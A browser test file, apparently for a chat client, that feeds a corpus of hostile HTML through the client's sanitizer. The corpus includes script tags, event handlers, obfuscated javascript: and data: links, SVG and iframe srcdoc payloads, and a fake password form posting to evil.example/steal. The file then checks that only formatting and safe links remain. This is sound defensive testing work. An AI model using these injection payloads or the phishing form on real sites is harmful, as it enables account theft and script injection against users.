// HTML from other participants through the client's own sanitizer, in a real
// browser: a small attack corpus keeps only text formatting and usable links.
import { expect, test } from './fixtures';

test.use({ harness: 'sanitize' });

const ALLOWED_TAGS = new Set(
  'a b strong i em u s strike del ins sub sup small mark code pre blockquote br p div span ul ol li'.split(
    ' ',
  ),
);
const ALLOWED_ATTRIBUTES = new Set(['href', 'title', 'target', 'rel']);

/** What the sanitized HTML holds, as the browser parses it. */
interface Parsed {
  html: string;
  text: string;
  tags: string[];
  attributes: string[];
  links: Array<{ href: string | null; rel: string | null; target: string | null }>;
  /** The scheme each link opens, as the browser reads its address ("" without one). */
  schemes: string[];
}

const CORPUS: Array<[name: string, html: string, check: (parsed: Parsed) => void]> = [
  ['a script', '<script>window.pwned = 1</script>hi', (p) => expect(p.html).toBe('hi')],
  [
    'event handlers',
    '<b onclick="window.pwned = 1">hi</b><img src=x onerror="window.pwned = 1"><body onload="window.pwned = 1">',
    (p) => expect(p.html).toBe('<b>hi</b>'),
  ],
  ...[
    'javascript:window.pwned=1',
    'JaVaScRiPt:window.pwned=1',
    'java\tscript:window.pwned=1',
    'java&#x0A;script:window.pwned=1',
    '&#x01;javascript:window.pwned=1',
    '\u0001javascript:window.pwned=1',
    ' \u0000javascript:window.pwned=1',
    'data:text/html,<script>window.pwned=1</script>',
    'DATA:text/html;base64,PHNjcmlwdD4=',
    'vbscript:msgbox(1)',
  ].map((href): [string, string, (p: Parsed) => void] => [
    `a link to ${JSON.stringify(href)}`,
    `<a href="${href}">open</a>`,
    (p) => {
      expect(p.links).toHaveLength(1);
      // Gone, or (a NUL the parser turns into U+FFFD) an address relative to the page.
      expect(p.schemes).toEqual([p.links[0]!.href === null ? '' : 'http:']);
      expect(p.text).toBe('open');
    },
  ]),
  [
    'usable links',
    '<a href="https://x.example/a">1</a><a href="mailto:a@b.c">2</a><a href="dadavir://join?c=1">3</a>' +
      '<a href="market://details?id=x">4</a><a href="/app/1" target="_blank">5</a>',
    (p) =>
      expect(p.links).toEqual([
        { href: 'https://x.example/a', rel: 'noopener noreferrer', target: null },
        { href: 'mailto:a@b.c', rel: 'noopener noreferrer', target: null },
        { href: 'dadavir://join?c=1', rel: 'noopener noreferrer', target: null },
        { href: 'market://details?id=x', rel: 'noopener noreferrer', target: null },
        { href: '/app/1', rel: 'noopener noreferrer', target: '_blank' },
      ]),
  ],
  [
    'a link that names its own rel, another window or a look of the client',
    '<a href="https://x.example/" rel="opener" target="_top" class="btn-primary" style="position:fixed" id="login">go</a>',
    (p) => expect(p.html).toBe('<a href="https://x.example/" rel="noopener noreferrer">go</a>'),
  ],
  [
    'a fake sign-in form',
    '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label>' +
      '<input type="submit" formaction="https://evil.example/"><button>Sign in</button></form>',
    (p) => {
      expect(p.tags).toEqual([]);
      expect(p.text).toBe('Password Sign in');
    },
  ],
  [
    'SVG',
    '<svg><a xlink:href="javascript:window.pwned=1"><text>x</text></a><script>window.pwned=1</script>' +
      '<animate onbegin="window.pwned=1"/></svg><b>after</b>',
    (p) => expect(p.html).toBe('<b>after</b>'),
  ],
  [
    'frames with srcdoc',
    '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe><div srcdoc="x">text</div>',
    (p) => expect(p.html).toBe('<div>text</div>'),
  ],
  [
    'styles, objects and meta refresh',
    '<style>body{display:none}</style><object data="x.swf"></object><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>kept</p>',
    (p) => expect(p.html).toBe('<p>kept</p>'),
  ],
  [
    'text formatting',
    '<p>A <b>bold</b>, <i>slanted</i> <u>line</u><br>and a list:</p><ul><li>one</li><li><code>two</code></li></ul>',
    (p) =>
      expect(p.html).toBe(
        '<p>A <b>bold</b>, <i>slanted</i> <u>line</u><br>and a list:</p><ul><li>one</li><li><code>two</code></li></ul>',
      ),
  ],
];

test('peer HTML keeps text formatting and usable links, and nothing that runs, submits or frames', async ({
  page,
  sim,
}) => {
  await page.goto(sim.pageUrl);
  await page.waitForFunction(() => typeof (window as any).sanitizeHtml === 'function');
  const results: Parsed[] = await page.evaluate(
    (inputs) =>
      inputs.map((input) => {
        const html: string = (window as any).sanitizeHtml(input);
        // Shown as the client shows it: in the document.
        const box = document.createElement('div');
        box.innerHTML = html;
        document.body.append(box);
        const elements = [...box.querySelectorAll('*')];
        return {
          html,
          text: (box.textContent ?? '').replace(/\s+/g, ' ').trim(),
          tags: elements.map((e) => e.localName),
          attributes: elements.flatMap((e) => e.getAttributeNames()),
          links: [...box.querySelectorAll('a')].map((a) => ({
            href: a.getAttribute('href'),
            rel: a.getAttribute('rel'),
            target: a.getAttribute('target'),
          })),
          schemes: [...box.querySelectorAll('a')].map((a) => (a.hasAttribute('href') ? a.protocol : '')),
        };
      }),
    CORPUS.map(([, html]) => html),
  );
  for (const [i, [name, , check]] of CORPUS.entries()) {
    const parsed = results[i]!;
    await test.step(name, () => {
      expect(parsed.tags.filter((t) => !ALLOWED_TAGS.has(t))).toEqual([]);
      expect(parsed.attributes.filter((a) => !ALLOWED_ATTRIBUTES.has(a))).toEqual([]);
      for (const link of parsed.links) expect(link.rel).toBe('noopener noreferrer');
      for (const scheme of parsed.schemes)
        expect(['', 'http:', 'https:', 'mailto:', 'dadavir:', 'market:']).toContain(scheme);
      check(parsed);
    });
  }
  // Nothing of the corpus ran, on the page or in a frame.
  expect(await page.evaluate(() => (window as any).pwned)).toBeUndefined();
});
